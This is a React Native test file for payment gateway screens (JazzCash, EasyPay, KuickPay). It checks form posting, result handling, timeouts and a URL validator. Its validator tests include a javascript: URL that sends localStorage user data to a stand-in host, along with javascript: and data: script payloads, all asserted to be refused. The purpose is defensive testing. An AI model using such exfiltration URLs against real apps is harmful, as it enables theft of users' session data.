import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import React from 'react';
import { Text } from 'react-native';

import { settings } from '../../../platform/settings';
import { setFailure } from '../../../standin/scenarios';
import { recordRequests, sentTo } from '../../../test/requests';
import { renderScreen, renderWithDialogs } from '../../../test/render';
import { becomeCurrent, signedInUser } from '../../../test/signedIn';
import { advance, flush } from '../../../test/timers';
import { ApiClient } from '../../core/ApiClient';
import { ApplicationType } from '../../core/ApplicationType';
import { Constants } from '../../core/Constants';
import { CreditCardCSD } from '../payments/CreditCard';
import { paymentRequest, type PaymentType } from '../payments/paymentRequest';
import { JAZZCASH_FIELDS, PaymentSession } from '../payments/paymentSession';
import { EasyPay } from './EasyPay';
import { JazzCash } from './JazzCash';
import { consumerNumber, KuickPay } from './KuickPay';
import { isWebAddress } from './address';

const press = (name: string) => fireEvent.press(screen.getByRole('button', { name }));
const webView = () => screen.getByTestId('WebView');
const html = () => (webView().props.source as { html: string }).html;
const report = (url: string) => act(() => webView().props.onNavigationStateChange({ url, loading: false, canGoBack: false, title: '' }));
const loading = () => screen.queryByLabelText('Loading') !== null;

/** Opens a payment at the stand-in middleware, as the payment screen does. */
async function openPayment(paymentType: PaymentType) {
  const answer = await ApiClient.POSTCC(Constants.PAYMENT_PROCESSOR_MIDDLEWARE, paymentRequest({
    proposalNo: '1234567', amountEntered: '5000', taskId: 'ALTP', email: 'agent@example.com', paymentType }));
  const reply = (await answer.json()) as { paymentGatewayData: Record<string, unknown> };
  PaymentSession.fill(paymentType, reply, reply.paymentGatewayData);
  return { ...PaymentSession.easyPay };
}

/** Where the gateway was opened from, when a test goes back to it. */
function OpenedFrom() {
  return <Text>the screen beneath</Text>;
}

function renderGateway(name: 'JazzCash' | 'EasyPay', params: object, { fromBeneath = false } = {}) {
  becomeCurrent(signedInUser());
  const Stack = createNativeStackNavigator();
  return renderWithDialogs(
    <NavigationContainer initialState={fromBeneath ? { routes: [{ name: 'OpenedFrom' }, { name, params }] } : undefined}>
      <Stack.Navigator initialRouteName={name} screenOptions={{ headerShown: false }}>
        <Stack.Screen name="OpenedFrom" component={OpenedFrom} />
        <Stack.Screen name="CreditCardCSD" component={CreditCardCSD} />
        <Stack.Screen name="JazzCash" component={JazzCash} initialParams={params} />
        <Stack.Screen name="EasyPay" component={EasyPay} initialParams={params} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
}

const inputsOf = (page: string) => [...page.matchAll(/<input(?: type="hidden")? name="([^"]+)" value="([^"]*)" \/>/g)]
  .map((m) => [m[1], m[2]]);

describe('JazzCash', () => {
  it('from the payment screen: the form posts itself, the page shows at the gateway, the end posts once and "Ok" returns',
    async () => {
      becomeCurrent(signedInUser());
      const sent = recordRequests();
      const Stack = createNativeStackNavigator();
      renderWithDialogs(
        <NavigationContainer>
          <Stack.Navigator screenOptions={{ headerShown: false }}>
            <Stack.Screen name="CreditCardCSD" component={CreditCardCSD} />
            <Stack.Screen name="JazzCash" component={JazzCash} />
          </Stack.Navigator>
        </NavigationContainer>,
      );
      await waitFor(() => expect(loading()).toBe(false));
      fireEvent.changeText(screen.getByPlaceholderText('Enter a Proposal No or CNIC'), '1234567');
      press('Search');
      await waitFor(() => expect(screen.getByLabelText('Clients Name').props.value).toBe('Imran Siddiqui'));
      fireEvent.changeText(screen.getByLabelText('Amount'), '5000');
      press('Select Task');
      press('Alteration Premium');
      press('JazzCash');
      expect(await screen.findByTestId('WebView')).toBeTruthy();

      const page = html();
      expect(page).toMatch(/<form id="form" name="epayredirect" method="post" action="http:\/\/[^"]+\/gateways\/jazzcash\/TransactionSelection">/);
      expect(page).toContain('document.epayredirect.submit()');
      const fields = inputsOf(page);
      expect(fields.map(([name]) => name)).toEqual([...JAZZCASH_FIELDS]);
      expect(Object.fromEntries(fields).pp_Password).toBe('standin-password');
      // Once written into the page, the merchant's password and hash are no longer held.
      expect(PaymentSession.easyPay.pp_Password).toBe('');
      expect(PaymentSession.easyPay.pp_SecureHash).toBe('');
      const responseUrl = Object.fromEntries(fields).responseUrl!;

      report('about:srcdoc');
      await advance(3000);
      expect(loading()).toBe(true);
      report(`${responseUrl.replace(/response$/, '')}TransactionSelection`);
      await advance(2900);
      expect(loading()).toBe(true);
      await advance(100);
      expect(loading()).toBe(false);

      // The return page reloads itself, so its address comes twice.
      const end = `${responseUrl}?pp_ResponseCode=000&pp_TxnRefNo=T12345675000&pp_ResponseMessage=Thank+you%21`;
      report(end);
      report(end);
      await advance(3000);
      expect(await screen.findByText('Success')).toBeTruthy();
      expect(screen.getByText('Payment received')).toBeTruthy();
      const posts = sentTo(sent, 'payment-response-middleware.php');
      expect(posts).toHaveLength(1);
      expect(posts[0]?.headers.authorization).toBe(`Bearer ${settings.paymentToken}`);
      expect(await posts[0]?.text).toBe(JSON.stringify({ paymentType: 'jazzcash', epayId: 'EP-1234567',
        orderId: 'ORD-1234567-5000', paymentReponse: { pp_ResponseCode: '000', pp_TxnRefNo: 'T12345675000',
          pp_ResponseMessage: 'Thank you!' } }));
      expect(PaymentSession.easyPay.epayId).toBe('');

      press('Ok');
      await flush();
      expect(screen.getByLabelText('Clients Name').props.value).toBe('Imran Siddiqui');
      expect(screen.getByLabelText('Amount').props.value).toBe('5000');
      expect(screen.getByRole('button', { name: 'Alteration Premium' })).toBeTruthy();
    });

  it('an address that only holds the response address is not the end; a cancel ends in "Failure"', async () => {
    const session = await openPayment('jazzcash');
    const sent = recordRequests();
    renderGateway('JazzCash', { paymenttype: 'jazzcash' });
    report(`https://elsewhere.example.com/TransactionSelection?next=${session.responseUrl}`);
    await advance(3000);
    expect(loading()).toBe(false);
    expect(sent).toHaveLength(0);
    report(`${session.responseUrl}?pp_ResponseCode=124`);
    await advance(3000);
    expect(await screen.findByText('Failure')).toBeTruthy();
    expect(screen.getByText('Payment failed')).toBeTruthy();
    expect(screen.getByText('Please wait...')).toBeTruthy();
    expect(sent).toHaveLength(1);
  });

  it('an end address without a query posts an empty answer', async () => {
    const session = await openPayment('jazzcash');
    const sent = recordRequests();
    renderGateway('JazzCash', { paymenttype: 'jazzcash' });
    report(session.responseUrl);
    await advance(3000);
    await screen.findByText('Failure');
    expect(JSON.parse(await sent[0]!.text).paymentReponse).toEqual({});
  });

  it('a gateway that never shows its page ends the wait after the time limit with "API Timeout"', async () => {
    await openPayment('jazzcash');
    renderGateway('JazzCash', { paymenttype: 'jazzcash' });
    report('about:srcdoc');
    await advance(settings.jazzCashWaitMs - 10);
    expect(loading()).toBe(true);
    await advance(10);
    expect(loading()).toBe(false);
    expect(screen.getByText('API Timeout')).toBeTruthy();
  });

  it('a failed result post stays on "Please wait..." without a dialog', async () => {
    const session = await openPayment('jazzcash');
    setFailure('payment-response-middleware.php', 'status500');
    renderGateway('JazzCash', { paymenttype: 'jazzcash' });
    report(`${session.responseUrl}?pp_ResponseCode=000`);
    await advance(3000);
    expect(await screen.findByText("Server can't be reached!")).toBeTruthy();
    press('OK');
    expect(screen.getByText('Please wait...')).toBeTruthy();
    expect(screen.queryByText('Success')).toBeNull();
  });
});

describe('Easypay', () => {
  it('posts the checkout, then the confirmation with the token read by name, and ends at the post-back at once',
    async () => {
      const session = await openPayment('easypay');
      const sent = recordRequests();
      renderGateway('EasyPay', { paymenttype: 'easypay' });
      expect(loading()).toBe(false);
      const checkout = html();
      expect(checkout).toContain(`action="${session.easyPayAuthRedirectUrl}"`);
      expect(inputsOf(checkout).map(([n]) => n)).toEqual(['storeId', 'amount', 'postBackURL', 'orderRefNum', 'expiryDate',
        'merchantHashedReq', 'autoRedirect', 'paymentMethod', 'emailAddr']);
      expect(PaymentSession.easyPay.merchantHashedReq).toBe('');

      report(`${session.easyPayAuthRedirectUrl}?orderRefNum=T1&auth_token=tok-T1&x=1`);
      const confirmation = html();
      expect(confirmation).toContain(`method="POST" action="${session.easyPayConfirmationUrl}"`);
      expect(inputsOf(confirmation)).toEqual([['auth_token', 'tok-T1'], ['postBackURL', session.postBackURL]]);
      report(`${session.easyPayAuthRedirectUrl}?auth_token=tok-T1`);
      expect(html()).toBe(confirmation);

      report(`${session.postBackURL}?success=maybe`);
      expect(sent).toHaveLength(0);
      // A late report from the page that is going away changes nothing.
      const late = webView().props.onNavigationStateChange;
      report(`${session.postBackURL}?success=false`);
      act(() => late({ url: `${session.postBackURL}?success=false` }));
      expect(screen.getByText('Please wait...')).toBeTruthy();
      expect(await screen.findByText('Failure')).toBeTruthy();
      expect(sentTo(sent, 'payment-response-middleware.php')).toHaveLength(1);
      expect(JSON.parse(await sent[0]!.text)).toEqual({ paymentType: 'easypay', epayId: 'EP-1234567',
        orderId: 'ORD-1234567-5000', paymentReponse: { success: 'false' } });
    });

  it('"success=true" after the post-back address gives the middleware\'s "Success"', async () => {
    const session = await openPayment('easypay');
    renderGateway('EasyPay', { paymenttype: 'easypay' });
    report(`${session.postBackURL}?success=true`);
    expect(await screen.findByText('Success')).toBeTruthy();
    expect(screen.getByText('Payment received')).toBeTruthy();
  });
});

describe('gateway addresses that come with a payment', () => {
  it.each([
    ['https://sandbox.gateway.example.com/CustomerPortal/transactionmanagement/merchantform/', true],
    ['http://127.0.0.1:8081/gateways/jazzcash/TransactionSelection', true],
    ['HTTPS://PAY.EXAMPLE.COM', true],
    ['javascript:alert(localStorage.userObj)', false],
    ['JavaScript://%0aalert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['https://', false],
    ['https:///path', false],
    ['//pay.example.com/form', false],
    [' https://pay.example.com/form', false],
    ['https://pay.example.com/form\nx', false],
    ['https://pay.exa mple.com/', false],
    ['', false],
  ])('%p may be posted to: %p', (url, ok) => {
    expect(isWebAddress(url)).toBe(ok);
  });

  it.each([
    ['JazzCash', 'jazzcash', { redirectUrl: 'javascript:fetch("//x.example.com/?"+localStorage.userObj)' }],
    ['EasyPay', 'easypay', { easyPayConfirmationUrl: 'javascript:alert(1)' }],
  ] as const)('%s refuses a form target that is not a web page: the general failure, nothing posted, "Ok" leaves',
    async (name, type, bad) => {
      await openPayment(type);
      Object.assign(PaymentSession.easyPay, bad);
      const sent = recordRequests();
      renderGateway(name, { paymenttype: type }, { fromBeneath: true });
      expect(await screen.findByText('Failure')).toBeTruthy();
      expect(screen.getByText('Oops! Something went wrong. Please try again later.')).toBeTruthy();
      expect(screen.queryByTestId('WebView')).toBeNull();
      expect(loading()).toBe(false);
      await advance(settings.jazzCashWaitMs);
      expect(screen.queryByText('API Timeout')).toBeNull();
      expect(sent).toHaveLength(0);
      press('Ok');
      await flush();
      expect(screen.queryByText('Failure')).toBeNull();
      expect(screen.getByText('the screen beneath')).toBeTruthy();
    });
});

describe('KuickPay', () => {
  it.each([
    ['Conventional', '1234567', '0148011234567'],
    ['Takaful', '1234567', '015001234567'],
    ['Takaful', '', '01500'],
  ])('on the %s line proposal %p is consumer number %p', (line, proposal, cn) => {
    expect(consumerNumber(proposal, line)).toBe(cn);
  });

  it('opens the bill-payment page with the consumer number percent-encoded', () => {
    ApplicationType.setApplicationType('Conventional');
    renderScreen('KuickPay', KuickPay, { params: { proposalno: '12&x=1' } });
    expect(webView().props.source).toEqual({ uri: `${settings.kuickPayHost}paymentsbillpayment?cn=01480112%26x%3D1` });
  });
});
